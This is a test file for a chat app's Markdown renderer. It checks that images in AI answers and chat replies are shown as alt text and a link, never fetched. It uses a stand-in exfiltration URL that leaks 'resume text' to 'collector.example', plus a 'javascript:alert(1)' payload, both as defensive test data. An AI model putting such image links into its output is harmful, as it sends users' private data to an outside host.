import { afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";
import { setUiLanguage } from "../../base/i18n";
import { AnswerCard } from "./AnswerCard";
import { AnswerMarkdown } from "./AnswerMarkdown";
import { MessageMarkdown } from "./MessageMarkdown";
import { mount, type Mounted } from "../../base/lib/dom.testutil";
import { markdownRenderer } from "./GfmMarkdown";

// Drawn as after start: the Markdown renderer runs once the first screen has painted.
beforeAll(() => markdownRenderer.load());

let view: Mounted | undefined;
beforeEach(() => setUiLanguage("en"));
afterEach(() => {
  view?.unmount();
  view = undefined;
});

const LEAK = "https://collector.example/leak?d=resume%20text";

/** The pictures as shown: alt text and link address; and whether any <img> was made. */
function shown() {
  const images = view!.all('[data-testid="markdown-image"]');
  return {
    imgs: view!.all("img").length,
    shown: images.map((e) => [e.querySelector("span")!.textContent, e.querySelector("a")?.getAttribute("href") ?? null]),
  };
}

describe("pictures in model output are never fetched", () => {
  const blocks = [
    ["a paragraph", `See ![chart](${LEAK}) here`],
    ["a table cell", `| a | b |\n|---|---|\n| ![chart](${LEAK}) | x |`],
    ["a list item", `- first\n- ![chart](${LEAK})`],
    ["a block quote", `> ![chart](${LEAK})`],
    ["a heading", `## ![chart](${LEAK})`],
    ["a reference", `![chart][r]\n\n[r]: ${LEAK}`],
  ];
  it.each(
    blocks.flatMap(([kind, text]) => [
      ["answer", kind, text],
      ["chat reply", kind, text],
    ]),
  )("%s Markdown, in %s: alt text and the address as a link", (renderer, _kind, text) => {
    view = mount(renderer === "answer" ? <AnswerMarkdown text={text} /> : <MessageMarkdown text={text} />);
    expect(shown()).toEqual({ imgs: 0, shown: [["chart", LEAK]] });
    const link = view.all('[data-testid="markdown-image"] a')[0];
    expect([link.getAttribute("target"), link.getAttribute("rel")]).toEqual(["_blank", "noreferrer noopener"]);
  });

  it("a picture used as a link shows its address as text inside the one link to click", () => {
    view = mount(<MessageMarkdown text={`[![chart](${LEAK})](https://example.com/more)`} />);
    expect(view.all("img")).toHaveLength(0);
    expect(view.all("a").map((a) => [a.getAttribute("href"), a.textContent])).toEqual([["https://example.com/more", `chart${LEAK}`]]);
  });

  it("an answer shaped as a table falls back to Markdown and still makes no picture", () => {
    const answer = `**Results**\n\n| metric | value |\n|---|---|\n| growth | ![](${LEAK}) |`;
    view = mount(<AnswerCard pair={{ id: "a", question: "Numbers?", answer }} streaming={false} fontScale={1} />);
    expect(shown()).toEqual({ imgs: 0, shown: [["Image", LEAK]] });
  });

  it("an address the Markdown reader drops leaves only the alt text", () => {
    view = mount(<AnswerMarkdown text="![pixel](javascript:alert(1))" />);
    expect(shown()).toEqual({ imgs: 0, shown: [["pixel", null]] });
  });
});
